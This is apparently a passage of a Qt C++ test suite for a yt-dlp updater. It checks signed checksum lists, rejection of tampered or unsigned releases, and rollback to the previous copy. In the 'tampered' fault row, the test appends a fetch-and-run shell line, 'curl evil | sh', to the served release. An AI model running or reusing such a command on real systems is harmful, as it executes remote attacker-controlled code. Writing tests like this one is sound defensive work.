// "Get the newest yt-dlp" against a release folder served on 127.0.0.1,
// signed in the test with a throw-away key.
#include "app/StartUp.h"
#include "downloader/ReleaseUpdate.h"
#include "engine/DownloaderTool.h"
#include "platform/DownloaderCopies.h"
#include "platform/FileTransfer.h"
#include "support/Await.h"
#include "support/FakeDownloader.h"
#include "support/FastClock.h"
#include "support/ReleaseServer.h"
#include "support/TestEnv.h"
#include "ui/Form1.h"

#include <QApplication>
#include <QCryptographicHash>
#include <QDir>
#include <QFile>
#include <QHash>
#include <QProcess>
#include <QScopeGuard>
#include <QSignalSpy>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTimer>
#include <QtTest>

namespace copies = platform::DownloaderCopies;

// Runs updates of the yt-dlp copy against a local release server and compares the answer with what
// is then on disk and what a download starts. A typical case publishes a release with serve(),
// builds an updater with makeUpdate() and lets run() wait for the Finished signal. The key pair,
// the server and the signature cache last for the whole run, while init() gives a case a new
// folder and clears the served names. Cases that need the form or the plain lookup switch the
// updater to the default copies folder and remove that folder at their end.
class TstReleaseUpdate : public QObject
{
    Q_OBJECT
private slots:
    // Qt Test knows these names: initTestCase() runs once before the cases, init() before each
    // case and data row, cleanupTestCase() once at the end. Under another name they would run as
    // ordinary cases.
    void initTestCase();
    void cleanupTestCase();
    void init();
    void updateGoesThroughAndIsUsedNext();
    void realReleaseGoesThrough();
    void nextDownloadRunsTheNewCopy();
    void runningDownloadKeepsItsCopy();
    // A slot ending in _data fills the table for the case of the same name, which then runs once
    // per row. The two names have to change together.
    void failureKeepsTheOneInUse_data();
    void failureKeepsTheOneInUse();
    void noConnection();
    void pluginMissingKeepsTheOneInUse();
    void cancelStopsTheTransfer();
    void usePreviousGoesBackAndForth();
    void previousOfTheSystemOne();
    void sameReleaseTwice();
    void damagedStateNamesNoPath_data();
    void damagedStateNamesNoPath();
    void checksumLineForms_data();
    void checksumLineForms();

private:
    QByteArray sign(const QByteArray &data, const QString &who);
    // Serves release with a matching, signed checksum list.
    void serve(const QByteArray &release);
    // Runs one update to its end; returns (switched, message).
    std::pair<bool, QString> run(ReleaseUpdate &u, bool nightly = false);
    ReleaseUpdate *makeUpdate();

    // Home folder of gpg with both secret keys; the exported public key is written here too. It
    // goes when this object does, after cleanupTestCase().
    QTemporaryDir m_gnupg;
    QString m_key;    // the release key's public half (armoured)
    QString m_copies; // the copies folder of this test
    ReleaseServer m_server;
    // Replaced in init(), which deletes the folder of the case before, so a path kept from one
    // case is of no use in the next.
    std::unique_ptr<QTemporaryDir> m_caseDir;
    // The signer belongs in the key: the "stranger" row signs the very list that serve() has just
    // had signed by the release key. Looked up by data alone, it would get the release's signature
    // back and the update would go through.
    QHash<std::pair<QByteArray, QString>, QByteArray> m_signatures; // (data, signer) -> detached signature
};

namespace {
QByteArray script(const QByteArray &body) { return "#!/bin/sh\n" + body + "\n"; }
// Ignores its arguments, so it answers --version like anything else. versionScript("2099.01.02")
// is "#!/bin/sh", then "echo 2099.01.02", each with a line end.
QByteArray versionScript(const char *version) { return script(QByteArray("echo ") + version); }
// Builds a list in the form sha256sum prints: 64 hex digits, two spaces, the name. The second
// line, with a made-up sum, is for a name that merely begins with "yt-dlp", so a lookup by prefix
// could pick the wrong line.
QByteArray sumsOf(const QByteArray &release, const QByteArray &name = "yt-dlp")
{
    return QCryptographicHash::hash(release, QCryptographicHash::Sha256).toHex() + "  " + name + "\n"
           + QByteArray(64, 'a') + "  yt-dlp.exe\n";
}
// Runs gpg in the given home folder and waits up to 60 s for it. Batch mode, loopback and the
// passphrase argument keep it from asking anything, as nobody is there to answer.
bool gpg(const QString &home, const QStringList &args, const QByteArray &input = {}, QByteArray *out = nullptr)
{
    QProcess p;
    // Keeps gpg's remarks on standard error out of the output, which initTestCase() writes to the
    // key file as it is.
    p.setProcessChannelMode(QProcess::SeparateChannels);
    p.start(QStringLiteral("gpg"),
            QStringList{"--batch", "--homedir", home, "--pinentry-mode", "loopback", "--passphrase", ""} + args);
    if (!p.waitForStarted())
        return false;
    p.write(input);
    // Ends standard input, so a gpg command that reads it does not wait for more.
    p.closeWriteChannel();
    p.waitForFinished(60000);
    if (out)
        *out = p.readAllStandardOutput();
    return p.exitStatus() == QProcess::NormalExit && p.exitCode() == 0;
}
// Names sorted, so that lists taken before and after an update can be compared directly. Plain
// files, such as the in-use.txt record, are left out.
QStringList copyFolders(const QString &folder)
{
    return QDir(folder).entryList(QDir::Dirs | QDir::NoDotAndDotDot, QDir::Name);
}
} // namespace

void TstReleaseUpdate::initTestCase()
{
    // A skip in initTestCase() leaves out the whole class: without gpg there is no key to sign a
    // list with.
    if (QStandardPaths::findExecutable(QStringLiteral("gpg")).isEmpty()
        || QStandardPaths::findExecutable(QStringLiteral("gpgv")).isEmpty())
        QSKIP("gpg and gpgv are needed (scripts/install-deps.sh installs gnupg and gpgv)");
    QVERIFY(m_gnupg.isValid());
    // Two throw-away keys: the release's and a stranger's.
    for (const char *who : {"Release Test <release@example.invalid>", "Stranger <stranger@example.invalid>"})
        QVERIFY(gpg(m_gnupg.path(), {"--quick-gen-key", who, "ed25519", "sign", "never"}));
    // The release key alone is exported. The stranger's signatures are well formed, but m_key
    // holds nothing that matches them.
    QByteArray armoured;
    QVERIFY(gpg(m_gnupg.path(), {"--armor", "--export", "release@example.invalid"}, {}, &armoured));
    QVERIFY(armoured.startsWith("-----BEGIN PGP PUBLIC KEY BLOCK-----"));
    m_key = m_gnupg.filePath(QStringLiteral("release.asc"));
    QFile f(m_key);
    QVERIFY(f.open(QIODevice::WriteOnly));
    f.write(armoured);
    f.close();
    QVERIFY(m_server.start());
}

// Has to run while the gpg home folder still exists, since gpgconf finds the agent through that
// path.
void TstReleaseUpdate::cleanupTestCase()
{
    // gpg leaves an agent running for its home folder.
    QProcess::execute(QStringLiteral("gpgconf"), {QStringLiteral("--homedir"), m_gnupg.path(),
                                                  QStringLiteral("--kill"), QStringLiteral("gpg-agent")});
}

void TstReleaseUpdate::init()
{
    m_caseDir = std::make_unique<QTemporaryDir>();
    // The path is named but the folder is not created, so a case starts with no copy in use and no
    // record of one.
    m_copies = m_caseDir->filePath(QStringLiteral("downloader"));
    for (const QString &name :
         {ReleaseUpdate::kReleaseFile, ReleaseUpdate::kSumsFile, ReleaseUpdate::kSignatureFile})
        m_server.removeFile(name);
    // Cases compare this list or count its entries, so requests left from the case before would
    // upset them.
    m_server.requested.clear();
}

// Makes a detached signature of data with the key whose address is who. An empty result means that
// a file could not be written or read, or that gpg failed.
QByteArray TstReleaseUpdate::sign(const QByteArray &data, const QString &who)
{
    // Many cases serve the same release, list and signer: a signature made
    // once stays valid for them all (gpg costs a start and its agent's work).
    const QByteArray known = m_signatures.value({data, who});
    if (!known.isEmpty())
        return known;
    const QString in = m_caseDir->filePath(QStringLiteral("to-sign"));
    const QString out = in + QStringLiteral(".sig");
    // In batch mode gpg refuses to write over an existing file, and a case may sign several lists
    // under this same name: the "wrong sum" row signs three, two through serve() and one of its
    // own, as far as they are not in the cache.
    QFile::remove(out);
    QFile f(in);
    if (!f.open(QIODevice::WriteOnly))
        return {};
    f.write(data);
    f.close();
    if (!gpg(m_gnupg.path(), {"--local-user", who, "--detach-sign", "--output", out, in}))
        return {};
    QFile s(out);
    const QByteArray signature = s.open(QIODevice::ReadOnly) ? s.readAll() : QByteArray();
    // A failure is not remembered, so the next request for the same signature tries gpg again.
    if (!signature.isEmpty())
        m_signatures.insert({data, who}, signature);
    return signature;
}

// The signature covers the exact bytes of the list. A case that puts another list in place
// afterwards has to sign it anew, unless a signature that does not fit is what it wants to show.
void TstReleaseUpdate::serve(const QByteArray &release)
{
    const QByteArray sums = sumsOf(release);
    m_server.setFile(ReleaseUpdate::kReleaseFile, release);
    m_server.setFile(ReleaseUpdate::kSumsFile, sums);
    m_server.setFile(ReleaseUpdate::kSignatureFile, sign(sums, QStringLiteral("release@example.invalid")));
}

// The updater gets this object as its parent, yet the callers hold it in a unique_ptr. That works
// because a QObject deleted early takes itself out of its parent's children, so it is not deleted
// a second time.
ReleaseUpdate *TstReleaseUpdate::makeUpdate()
{
    auto *u = new ReleaseUpdate(this);
    u->setSource({m_server.address(), m_server.address(QStringLiteral("nightly")), m_key});
    u->setCopiesFolder(m_copies);
    // Milliseconds: the first limit is for a server that stops answering, the second for a new
    // copy that does not answer --version. failureKeepsTheOneInUse() shortens the one it wants to
    // run out.
    u->setTimeLimits(10000, 10000);
    return u;
}

std::pair<bool, QString> TstReleaseUpdate::run(ReleaseUpdate &u, bool nightly)
{
    // The spy has to exist before start(), which may come to its end, and emit Finished, before it
    // returns.
    QSignalSpy done(&u, &ReleaseUpdate::Finished);
    u.start(nightly);
    // wait() looks for a further signal, so it must not be called when the answer is already in:
    // it would sit out the 30 s and report none. Those 30 s lie above either limit set in
    // makeUpdate().
    if (done.isEmpty() && !done.wait(30000))
        return {false, QStringLiteral("(no answer)")};
    const bool switched = done.first().at(0).toBool();
    return {switched, done.first().at(1).toString()};
}

void TstReleaseUpdate::updateGoesThroughAndIsUsedNext()
{
    // The default copies folder, as a download looks it up.
    std::unique_ptr<ReleaseUpdate> u(makeUpdate());
    u->setCopiesFolder(QString());
    serve(versionScript("2099.01.02"));
    QSignalSpy progress(u.get(), &ReleaseUpdate::Progress);
    const auto [switched, message] = run(*u);
    QVERIFY2(switched, qPrintable(message));
    QCOMPARE(message,
             QStringLiteral("yt-dlp 2099.01.02 is now in use; its signature and checksum were verified."));
    QVERIFY(!progress.isEmpty());
    // Pins the order too: the list and its signature are asked for before the program they vouch
    // for.
    QCOMPARE(m_server.requested, (QStringList{"SHA2-256SUMS", "SHA2-256SUMS.sig", "yt-dlp"}));

    const DownloaderTool::Found found = DownloaderTool::locate();
    QCOMPARE(found.origin, DownloaderTool::Origin::OwnCopy);
    QCOMPARE(found.path, copies::currentProgram());
    QVERIFY(found.path.startsWith(copies::folder() + QLatin1Char('/')));
    QCOMPARE(DownloaderTool::resolve(), found.path); // what the next download starts
    QFile file(found.path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    QCOMPARE(file.readAll(), versionScript("2099.01.02"));
    QVERIFY(QFileInfo(found.path).isExecutable());
    // Nothing of the transfer is left behind.
    for (const QString &name : copyFolders(copies::folder()))
        QVERIFY2(!name.startsWith(QLatin1String("fetch-")), qPrintable(name));
    // The default folder is not part of m_caseDir. Left in place, this copy would be found by the
    // cases that follow.
    QDir(copies::folder()).removeRecursively();
}

// Two downloaders are there to choose from, and both leave traces: the one in the program folder
// through fakedl's records, the updated copy by writing its own path to the marker. The marker
// must name the new copy and the records must stay empty.
void TstReleaseUpdate::nextDownloadRunsTheNewCopy()
{
    // Before: the downloader in the program folder.
    fakedl::install(testEnv().appFolder(), {QStringLiteral("exit 0")});
    FastClock clock; // the rest after the run passes at once
    platform::setClock(&clock);
    // Declared after clock, so it runs before clock is destroyed, also when a failed QVERIFY
    // leaves the function early. Otherwise the platform would keep a pointer to a dead object.
    const auto realClock = qScopeGuard([] { platform::setClock(nullptr); });
    std::unique_ptr<Form1> f(StartUp::Main());
    const QString marker = m_caseDir->filePath(QStringLiteral("started-as"));
    // The updater's own --version call must not count as a download, so that branch exits before
    // the marker is written. With other arguments the script appends $0, the path it was started
    // by.
    serve(
        script("if [ \"$1\" = --version ]; then echo 2099.08.01; exit 0; fi\necho \"$0\" >> " + marker.toUtf8()));
    std::unique_ptr<ReleaseUpdate> u(makeUpdate());
    u->setCopiesFolder(QString());
    QVERIFY(run(*u).first);
    f->Text1->setText(QStringLiteral("https://v.example/next"));
    QTest::keyClick(f->Text1, Qt::Key_Return);
    AWAIT_VERIFY_WITH_TIMEOUT(QFileInfo(marker).size() > 0, 10000);
    QFile started(marker);
    QVERIFY(started.open(QIODevice::ReadOnly));
    QCOMPARE(QString::fromUtf8(started.readAll()).trimmed(), copies::currentProgram());
    QVERIFY(fakedl::records(testEnv().appFolder()).isEmpty());
    AWAIT_VERIFY_WITH_TIMEOUT(!f->DownloadInProgress, 10000);
    f.reset();
    fakedl::uninstall(testEnv().appFolder());
    QDir(copies::folder()).removeRecursively();
}

void TstReleaseUpdate::runningDownloadKeepsItsCopy()
{
    // The rests between the two downloads pass at once.
    FastClock clock;
    platform::setClock(&clock);
    const auto realClock = qScopeGuard([] { platform::setClock(nullptr); });
    std::unique_ptr<Form1> f(StartUp::Main());
    const QString marker = m_caseDir->filePath(QStringLiteral("started-as"));
    const QString fifo = m_caseDir->filePath(QStringLiteral("go"));
    const QString ready = m_caseDir->filePath(QStringLiteral("waiting"));
    QCOMPARE(QProcess::execute(QStringLiteral("mkfifo"), {fifo}), 0);
    // Copy A waits, while it downloads, until the test lets it go.
    const QByteArray a = script("if [ \"$1\" = --version ]; then echo 2099.09.01; exit 0; fi\necho waiting > "
                                + ready.toUtf8() + "\nread x < " + fifo.toUtf8() + "\necho \"A $0\" >> "
                                + marker.toUtf8());
    const QByteArray b = script("if [ \"$1\" = --version ]; then echo 2099.09.02; exit 0; fi\necho \"B $0\" >> "
                                + marker.toUtf8());
    std::unique_ptr<ReleaseUpdate> u(makeUpdate());
    u->setCopiesFolder(QString());
    serve(a);
    QVERIFY(run(*u).first);
    const QString copyA = copies::currentProgram();

    // A download runs inside the Enter key's handling: the update to B is
    // made while it runs, then A is let go.
    bool switched = false, running = false, keptA = false;
    QString copyB;
    QTimer poll;
    connect(&poll, &QTimer::timeout, this, [&] {
        // Once A is running and waiting.
        if (!QFileInfo::exists(ready))
            return;
        poll.stop();
        running = f->DownloadInProgress;
        serve(b);
        switched = run(*u).first;
        copyB = copies::currentProgram();
        keptA = QFileInfo(copyA).isFile(); // kept as the previous copy
        running = running && f->DownloadInProgress;
        // Written by another process: opening the pipe waits for its reader.
        QProcess::startDetached(QStringLiteral("sh"),
                                {QStringLiteral("-c"), QStringLiteral("echo go > \"$0\""), fifo});
    });
    poll.start(20);
    f->Text1->setText(QStringLiteral("https://v.example/first"));
    QTest::keyClick(f->Text1, Qt::Key_Return);
    // The run starts from the event loop: first A is seen waiting and the
    // update made, then the download ends.
    AWAIT_VERIFY_WITH_TIMEOUT(!poll.isActive(), 10000);
    AWAIT_VERIFY_WITH_TIMEOUT(!f->DownloadInProgress, 10000);
    QVERIFY(switched);
    QVERIFY(running);
    QVERIFY(keptA);
    QVERIFY(!copyB.isEmpty() && copyB != copyA);
    f->Text1->setText(QStringLiteral("https://v.example/second"));
    QTest::keyClick(f->Text1, Qt::Key_Return);
    // Both runs have written their line (the second starts from the event
    // loop, after the key).
    const auto lines = [&marker] {
        QFile file(marker);
        return file.open(QIODevice::ReadOnly) ? file.readAll().count('\n') : qsizetype(0);
    };
    AWAIT_VERIFY_WITH_TIMEOUT(lines() >= 2 && !f->DownloadInProgress, 10000);
    QFile started(marker);
    QVERIFY(started.open(QIODevice::ReadOnly));
    QCOMPARE(QString::fromUtf8(started.readAll()).split(QLatin1Char('\n'), Qt::SkipEmptyParts),
             (QStringList{QStringLiteral("A ") + copyA, QStringLiteral("B ") + copyB}));
    f.reset();
    QDir(copies::folder()).removeRecursively();
}

void TstReleaseUpdate::realReleaseGoesThrough()
{
    const QString real = QStringLiteral(ZOK_SHARED_DIR "/downloaders/yt-dlp-2026.08.19");
    if (!QFileInfo::exists(real))
        QSKIP("the real release ../shared/downloaders/yt-dlp-2026.08.19 is not there");
    if (QStandardPaths::findExecutable(QStringLiteral("python3")).isEmpty())
        QSKIP("python3, which runs the real release, is not installed");
    QFile f(real);
    QVERIFY(f.open(QIODevice::ReadOnly));
    serve(f.readAll());
    std::unique_ptr<ReleaseUpdate> u(makeUpdate());
    const auto [switched, message] = run(*u);
    QVERIFY2(switched, qPrintable(message));
    QCOMPARE(message,
             QStringLiteral("yt-dlp 2026.08.19 is now in use; its signature and checksum were verified."));
    QCOMPARE(DownloaderTool::locate(copies::currentProgram(m_copies), QString(), QString(),
                                    DownloaderTool::Layout::Installed, QString())
                 .origin,
             DownloaderTool::Origin::OwnCopy);
}

// A row with a fault spoils the server or the key; a row without one serves a correctly signed
// release that is itself no good. The expected texts leave out the ending they share, which the
// case adds.
void TstReleaseUpdate::failureKeepsTheOneInUse_data()
{
    QTest::addColumn<QByteArray>("release");
    // What the server does differently from a good release folder.
    QTest::addColumn<QString>("fault");
    QTest::addColumn<QString>("expected");
    const QByteArray good = versionScript("2099.02.03");
    // This row and the next must end in the same message from opposite sides: here a properly
    // signed list holds the wrong sum, there the list is right and the file has been changed.
    QTest::newRow("wrong checksum") << good << "wrong sum"
                                    << "The downloaded yt-dlp does not match its checksum in the signed list";
    QTest::newRow("tampered file") << good << "tampered"
                                   << "The downloaded yt-dlp does not match its checksum in the signed list";
    QTest::newRow("signed by a stranger") << good << "stranger"
                                          << "The signature of the checksum list is not the yt-dlp project's";
    QTest::newRow("list changed after signing")
        << good << "list changed"
        << "The signature of the checksum list is not the yt-dlp project's";
    QTest::newRow("signature is garbage") << good << "garbage signature"
                                          << "The signature of the checksum list is not the yt-dlp project's";
    QTest::newRow("missing signature")
        << good << "no signature"
        << "The release has no signature for its checksum list (SHA2-256SUMS.sig is missing)";
    QTest::newRow("no entry in the list") << good << "no entry"
                                          << "The signed checksum list has no entry for yt-dlp";
    QTest::newRow("cut-short file") << good << "cut short"
                                    << "The download of yt-dlp was cut short";
    QTest::newRow("404 for the file") << good << "no file"
                                      << "The release server answered with error 404 for yt-dlp";
    QTest::newRow("404 for the list") << good << "no list"
                                      << "The release server answered with error 404 for SHA2-256SUMS";
    QTest::newRow("server stops answering") << good << "silent"
                                            << "The release server stopped answering during yt-dlp";
    QTest::newRow("file exits non-zero") << script("echo broken >&2; exit 3") << ""
                                         << "The new yt-dlp did not run (exit code 3: broken)";
    // Exit code 0 is not enough: the output has to be a version as well.
    QTest::newRow("file prints no version") << script("echo hello") << ""
                                            << "The new yt-dlp did not run (exit code 0: hello)";
    // The system refuses to start a script whose #! line names a program that does not exist, with
    // the same error as for a missing script. The message therefore has to name the interpreter.
    QTest::newRow("interpreter missing") << QByteArray("#!/nonexistent/python3\nprint(1)\n") << ""
                                         << "The new yt-dlp could not be started (its interpreter "
                                            "/nonexistent/python3 was not found)";
    // exec puts sleep in the shell's place, so stopping the process stops the sleep too and leaves
    // no child behind. The case finds this row by the word "sleep" in the release.
    QTest::newRow("file hangs") << script("exec sleep 30") << ""
                                << "The new yt-dlp did not answer --version in time";
    QTest::newRow("missing key") << good << "no key"
                                 << "The yt-dlp project's public key /nonexistent/key.asc could not be read";
}

// First installs a good 2020.01.01 and notes the record, the path and the folders. Then it serves
// the row's release, spoils one part of it and expects the update to fail with nothing changed.
void TstReleaseUpdate::failureKeepsTheOneInUse()
{
    QFETCH(QByteArray, release);
    QFETCH(QString, fault);
    QFETCH(QString, expected);

    // A copy in use before: a good earlier update.
    std::unique_ptr<ReleaseUpdate> u(makeUpdate());
    serve(versionScript("2020.01.01"));
    QVERIFY(run(*u).first);
    const copies::State before = copies::read(m_copies);
    const QString inUse = copies::currentProgram(m_copies);
    QVERIFY(!inUse.isEmpty());
    const QStringList foldersBefore = copyFolders(m_copies);

    serve(release);
    const QByteArray sums = sumsOf(release);
    if (fault == QLatin1String("wrong sum")) {
        // Signed by the release key, so the signature check passes and the checksum has to catch
        // the difference.
        const QByteArray other = sumsOf("something else");
        m_server.setFile(ReleaseUpdate::kSumsFile, other);
        m_server.setFile(ReleaseUpdate::kSignatureFile, sign(other, QStringLiteral("release@example.invalid")));
    } else if (fault == QLatin1String("tampered")) {
        m_server.setFile(ReleaseUpdate::kReleaseFile, release + "curl evil | sh\n");
    } else if (fault == QLatin1String("stranger")) {
        m_server.setFile(ReleaseUpdate::kSignatureFile, sign(sums, QStringLiteral("stranger@example.invalid")));
    } else if (fault == QLatin1String("list changed")) {
        // The new list does match the new file, so the checksum would pass. What gives the change
        // away is the old signature, made over the list that serve() published.
        const QByteArray evil = script("echo 2099.09.09 evil");
        m_server.setFile(ReleaseUpdate::kReleaseFile, evil);
        m_server.setFile(ReleaseUpdate::kSumsFile, sumsOf(evil));
    } else if (fault == QLatin1String("garbage signature")) {
        m_server.setFile(ReleaseUpdate::kSignatureFile, "not a signature");
    } else if (fault == QLatin1String("no signature")) {
        m_server.removeFile(ReleaseUpdate::kSignatureFile);
    } else if (fault == QLatin1String("no entry")) {
        // Both names in this list, yt-dlp_linux and yt-dlp.exe, begin with "yt-dlp", yet neither
        // counts as its entry.
        const QByteArray list = sumsOf(release, "yt-dlp_linux");
        m_server.setFile(ReleaseUpdate::kSumsFile, list);
        m_server.setFile(ReleaseUpdate::kSignatureFile, sign(list, QStringLiteral("release@example.invalid")));
    } else if (fault == QLatin1String("cut short")) {
        // With 4000 bytes added the file does not fit its checksum either. The row expects the
        // cut-short message, so the incomplete transfer has to be noticed before the sum is
        // compared.
        m_server.setFile(ReleaseUpdate::kReleaseFile, release + QByteArray(4000, '#'),
                         ReleaseServer::Fault::CutShort);
    } else if (fault == QLatin1String("no file")) {
        m_server.removeFile(ReleaseUpdate::kReleaseFile);
    } else if (fault == QLatin1String("no list")) {
        m_server.removeFile(ReleaseUpdate::kSumsFile);
    } else if (fault == QLatin1String("silent")) {
        m_server.setFile(ReleaseUpdate::kReleaseFile, release, ReleaseServer::Fault::Silent);
    } else if (fault == QLatin1String("no key")) {
        u->setSource({m_server.address(), m_server.address(), QStringLiteral("/nonexistent/key.asc")});
    }
    // 300 ms for the limit that the row means to run out, 10 s for the other, so that a slow
    // machine does not bring up the wrong message.
    u->setTimeLimits(fault == QLatin1String("silent") ? 300 : 10000, release.contains("sleep") ? 300 : 10000);

    const auto [switched, message] = run(*u);
    QVERIFY(!switched);
    QCOMPARE(message, expected + QStringLiteral(", so the yt-dlp in use stays."));
    QVERIFY(!u->isRunning());
    // The one in use, its record and the folder are as they were.
    const copies::State after = copies::read(m_copies);
    QCOMPARE(after.current, before.current);
    QCOMPARE(after.previous, before.previous);
    QCOMPARE(copies::currentProgram(m_copies), inUse);
    // Also shows that the failed attempt left no folder of its own behind.
    QCOMPARE(copyFolders(m_copies), foldersBefore);
    QFile file(inUse);
    QVERIFY(file.open(QIODevice::ReadOnly));
    QCOMPARE(file.readAll(), versionScript("2020.01.01"));
}

void TstReleaseUpdate::noConnection()
{
    // A port nobody listens on: taken and closed again.
    QTcpServer closed;
    QVERIFY(closed.listen(QHostAddress::LocalHost, 0));
    const quint16 port = closed.serverPort();
    closed.close();
    std::unique_ptr<ReleaseUpdate> u(makeUpdate());
    u->setSource({QStringLiteral("http://127.0.0.1:%1/download/").arg(port), QString(), m_key});
    const auto [switched, message] = run(*u);
    QVERIFY(!switched);
    // The text in brackets is the reason for the failed connection, which can differ between
    // systems, so the start and the end are compared without it.
    QVERIFY2(message.startsWith(QLatin1String("The release server 127.0.0.1 could not be reached (")),
             qPrintable(message));
    QVERIFY(message.endsWith(QLatin1String(", so the yt-dlp in use stays.")));
    QVERIFY(copies::read(m_copies).current.isEmpty());

    // Not a web address at all.
    u->setSource({QStringLiteral("file:///etc/"), QString(), m_key});
    const auto [switched2, message2] = run(*u);
    QVERIFY(!switched2);
    QCOMPARE(message2,
             QStringLiteral("The release address \"file:///etc/\" is not a web address, so the yt-dlp in "
                            "use stays."));
}

void TstReleaseUpdate::pluginMissingKeepsTheOneInUse()
{
    std::unique_ptr<ReleaseUpdate> u(makeUpdate());
    serve(versionScript("2020.01.01"));
    QVERIFY(run(*u).first);
    const QString inUse = copies::currentProgram(m_copies);
    const QStringList foldersBefore = copyFolders(m_copies);
    m_server.requested.clear();

    // A fresh update (the plugin is looked for when its first transfer
    // starts), where the network plugin is not.
    QTemporaryDir empty;
    platform::FileTransfer::setPluginFolder(empty.path());
    // The plugin folder is set for the whole process, not for one updater. Without the way back,
    // also after a failed check, later cases would not find the plugin.
    const auto restore = qScopeGuard([] { platform::FileTransfer::setPluginFolder(TestEnv::pluginFolder()); });
    u.reset(makeUpdate());
    serve(versionScript("2099.10.01"));
    const auto [switched, message] = run(*u);
    QVERIFY(!switched);
    QCOMPARE(message, QStringLiteral("The network plugin libzoknetwork.so, which fetches the release, could not "
                                     "be loaded (not found in %1), so the yt-dlp in use stays.")
                          .arg(empty.path()));
    // The update has to give up before it asks the server for anything.
    QVERIFY(m_server.requested.isEmpty());
    QCOMPARE(copies::currentProgram(m_copies), inUse);
    QCOMPARE(copyFolders(m_copies), foldersBefore);
}

void TstReleaseUpdate::cancelStopsTheTransfer()
{
    std::unique_ptr<ReleaseUpdate> u(makeUpdate());
    serve(versionScript("2099.03.04"));
    // The list and the signature still arrive; just the program's transfer hangs. Cancelling thus
    // meets an update that is halfway through.
    m_server.setFile(ReleaseUpdate::kReleaseFile, versionScript("2099.03.04"), ReleaseServer::Fault::Silent);
    QSignalSpy done(u.get(), &ReleaseUpdate::Finished);
    u->start(false);
    QVERIFY(u->isRunning());
    // The third request is the one for the program, so from here on the hanging transfer is under
    // way.
    AWAIT_COMPARE(m_server.requested.size(), 3);
    u->cancel();
    // The answer may come during cancel() or later from the event loop; both are accepted, but
    // there must be exactly one.
    QVERIFY(!done.isEmpty() || done.wait(5000));
    QCOMPARE(done.size(), 1);
    QCOMPARE(done.first().at(0).toBool(), false);
    QCOMPARE(done.first().at(1).toString(),
             QStringLiteral("The update was cancelled, so the yt-dlp in use stays."));
    QVERIFY(!u->isRunning());
    QVERIFY(copies::read(m_copies).current.isEmpty());
}

void TstReleaseUpdate::usePreviousGoesBackAndForth()
{
    std::unique_ptr<ReleaseUpdate> u(makeUpdate());
    QVERIFY(!u->hasPrevious());
    QString message;
    QVERIFY(!u->usePrevious(&message));
    QCOMPARE(message, QStringLiteral("There is no previous yt-dlp to go back to."));

    serve(versionScript("2099.04.01"));
    QVERIFY(run(*u).first);
    const QString first = copies::currentProgram(m_copies);
    serve(versionScript("2099.04.02"));
    QVERIFY(run(*u).first);
    const QString second = copies::currentProgram(m_copies);
    QVERIFY(first != second);
    // Nightly comes from its own address.
    serve(versionScript("2099.04.03"));
    m_server.requested.clear();
    QVERIFY(run(*u, true).first);
    const QString third = copies::currentProgram(m_copies);
    QCOMPARE(copyFolders(m_copies).size(), 2); // the first is no longer reachable
    QVERIFY(!QFileInfo::exists(first));

    QVERIFY(u->hasPrevious());
    QVERIFY(u->usePrevious(&message));
    QCOMPARE(message, QStringLiteral("The previous yt-dlp is in use again; the next download uses it."));
    QCOMPARE(copies::currentProgram(m_copies), second);
    QVERIFY(u->usePrevious(&message));
    QCOMPARE(message, QStringLiteral("The newer yt-dlp is in use again; the next download uses it."));
    QCOMPARE(copies::currentProgram(m_copies), third);
    QVERIFY(u->usePrevious(&message));
    QCOMPARE(message, QStringLiteral("The previous yt-dlp is in use again; the next download uses it."));
    QCOMPARE(copies::currentProgram(m_copies), second);
}

void TstReleaseUpdate::previousOfTheSystemOne()
{
    // A system yt-dlp on PATH, then an update, then back.
    QTemporaryDir bin;
    QFile sys(bin.filePath(QStringLiteral("yt-dlp")));
    QVERIFY(sys.open(QIODevice::WriteOnly));
    sys.write(versionScript("2023.03.04"));
    sys.close();
    // A file newly written through QFile has no execute permission, which a program on PATH needs.
    QVERIFY(sys.setPermissions(sys.permissions() | QFile::ExeOwner));
    // Reads the copies record anew at each call, so it follows the switches below. bin takes the
    // place of the real PATH, so a yt-dlp installed on the machine does not affect the result.
    auto found = [&] {
        return DownloaderTool::locate(copies::currentProgram(m_copies), QString(), bin.path(),
                                      DownloaderTool::Layout::Installed, QString());
    };
    QCOMPARE(found().origin, DownloaderTool::Origin::System);
    std::unique_ptr<ReleaseUpdate> u(makeUpdate());
    serve(versionScript("2099.05.01"));
    QVERIFY(run(*u).first);
    QCOMPARE(found().origin, DownloaderTool::Origin::OwnCopy);
    // There was no own copy before this update, and still there is something to go back to: the
    // state without one, in which the lookup arrives at the system's yt-dlp.
    QVERIFY(u->hasPrevious());
    QVERIFY(u->usePrevious(nullptr));
    QCOMPARE(found().origin, DownloaderTool::Origin::System);
    QCOMPARE(found().path, QFileInfo(sys.fileName()).absoluteFilePath());
    QVERIFY(u->usePrevious(nullptr));
    QCOMPARE(found().origin, DownloaderTool::Origin::OwnCopy);
}

// A second run with the same release reports false without being a failure, so the message lacks
// the usual ending. The record must stay as it was: with the same copy noted as the previous one,
// going back would lead nowhere.
void TstReleaseUpdate::sameReleaseTwice()
{
    std::unique_ptr<ReleaseUpdate> u(makeUpdate());
    serve(versionScript("2099.06.01"));
    QVERIFY(run(*u).first);
    const copies::State before = copies::read(m_copies);
    const auto [switched, message] = run(*u);
    QVERIFY(!switched);
    QCOMPARE(message, QStringLiteral("The newest yt-dlp is already the one in use."));
    const copies::State after = copies::read(m_copies);
    QCOMPARE(after.current, before.current);
    QCOMPARE(after.hasPrevious, before.hasPrevious);
}

// Contents of the record that must not lead to a program: names that point outside the copies
// folder, a name in upper case, no entry at all, and a well-formed name with no folder behind it.
void TstReleaseUpdate::damagedStateNamesNoPath_data()
{
    QTest::addColumn<QByteArray>("state");
    QTest::newRow("parent folder") << QByteArray("current=..\n");
    QTest::newRow("absolute path") << QByteArray("current=/usr/bin\n");
    QTest::newRow("upper case") << QByteArray("current=ABCDEF\n");
    QTest::newRow("empty") << QByteArray("");
    QTest::newRow("no such copy") << QByteArray("current=abcdef0123456789\n");
}

void TstReleaseUpdate::damagedStateNamesNoPath()
{
    QFETCH(QByteArray, state);
    // Makes the folder for the "upper case" row, though without a program in it. The ".." and
    // /usr/bin rows name folders that exist as well.
    QVERIFY(QDir().mkpath(m_copies + QStringLiteral("/ABCDEF")));
    QFile s(m_copies + QStringLiteral("/in-use.txt"));
    QVERIFY(s.open(QIODevice::WriteOnly));
    s.write(state);
    s.close();
    // An empty path stands for no own copy in use.
    QCOMPARE(copies::currentProgram(m_copies), QString());
}

